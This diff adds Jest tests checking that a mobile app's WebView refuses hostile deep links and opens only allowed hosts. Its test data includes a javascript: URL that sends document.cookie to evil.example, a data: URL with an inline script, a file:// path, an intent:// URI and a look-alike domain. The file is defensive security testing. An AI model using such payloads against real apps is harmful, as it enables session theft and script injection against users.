@@ -6,6 +6,12 @@ import { PreferenceService } from '../../services/PreferenceService';
 import { setSystemInsets } from '../../ui/windowMetrics';
 import { FakeWebViewHandle } from '../../../test/fakes/FakeWebViewHandle';
 import { startFirebaseService } from '../../../test/fakes/firebase';
+import { AppLinkRelay } from '../../services/AppLinkRelay';
+import { LinksService } from '../../services/LinksService';
+import { fakeRemoteConfig } from '../../../test/fakes/firebase/remoteConfig';
+import { FakeLinking } from '../../../test/fakes/linking';
+import { collectUncaughtErrors } from '../../../test/harness/uncaughtErrors';
+import { RefusedAppLinkError } from './appLinkPolicy';
 import { MainPageController } from './MainPageController';
 import { startAddressOf } from './startAddress';
 
@@ -145,6 +151,74 @@ describe('set-up', () => {
     controller.onOpenLink(parseUrl('https://app.quorla.jp/notices/3') as ParsedUrl);
     await flush();
     expect(webViewController.loadUrl).toHaveBeenCalledWith('https://app.quorla.jp/notices/3');
+  });
+});
+
+describe('app links', () => {
+  const uncaught = collectUncaughtErrors();
+  const hostile = [
+    "javascript:fetch('https://evil.example/?c='+document.cookie)",
+    'http://app.quorla.jp/notices/3',
+    'https://evil.example/login',
+    'file:///data/data/jp.quorla.app/',
+    'intent://app.quorla.jp/#Intent;scheme=https;end',
+    'data:text/html,<script>alert(1)</script>',
+    'https://app.quorla.jp.evil.example/',
+  ];
+
+  /** A page whose links come through a relay of its own, as the run's relay brings them. */
+  async function linkedPage(launchLink: string | null) {
+    const platform = new FakeLinking();
+    platform.launchLink = launchLink;
+    const controller = startController();
+    const webViewController = withWebView(controller, 'https://app.quorla.jp/');
+    await new LinksService(new AppLinkRelay(platform)).init(controller.onOpenLink);
+    return { platform, webViewController };
+  }
+
+  const expectRefused = (link: string) => {
+    expect(uncaught).toHaveBeenCalledTimes(1);
+    const [error] = uncaught.mock.calls[0] as [Error, boolean];
+    expect(error).toBeInstanceOf(RefusedAppLinkError);
+    expect(error.message).not.toContain(link);
+  };
+
+  it.each(hostile)('a launch by %s reaches no page and is recorded', async (link) => {
+    const { webViewController } = await linkedPage(link);
+    await flush();
+    expect(webViewController.loadUrl).not.toHaveBeenCalled();
+    expectRefused(link);
+  });
+
+  it.each(hostile)('%s while running reaches no page and is recorded', async (link) => {
+    const { platform, webViewController } = await linkedPage(null);
+    platform.arrive(link);
+    await flush();
+    expect(webViewController.loadUrl).not.toHaveBeenCalled();
+    expectRefused(link);
+  });
+
+  it('real app links still load, at launch and while running, on either allowed host', async () => {
+    const { platform, webViewController } = await linkedPage('https://app.quorla.jp/notices/9');
+    platform.arrive('HTTPS://DEMO.QUORLA.JP/main?tab=2');
+    await flush();
+    expect(webViewController.calls).toEqual([
+      'loadUrl https://app.quorla.jp/notices/9',
+      'loadUrl https://demo.quorla.jp/main?tab=2',
+    ]);
+    expect(uncaught).not.toHaveBeenCalled();
+  });
+
+  it('follows the remote allow-list', async () => {
+    const { platform, webViewController } = await linkedPage(null);
+    await fakeRemoteConfig.publish({ webViewAllowDomainList: 'partner.example' });
+    await fakeRemoteConfig.settled();
+    await flush();
+    platform.arrive('https://partner.example/a');
+    platform.arrive('https://app.quorla.jp/b');
+    await flush();
+    expect(webViewController.calls).toEqual(['loadUrl https://partner.example/a']);
+    expect(uncaught).toHaveBeenCalledTimes(1);
   });
 });
 
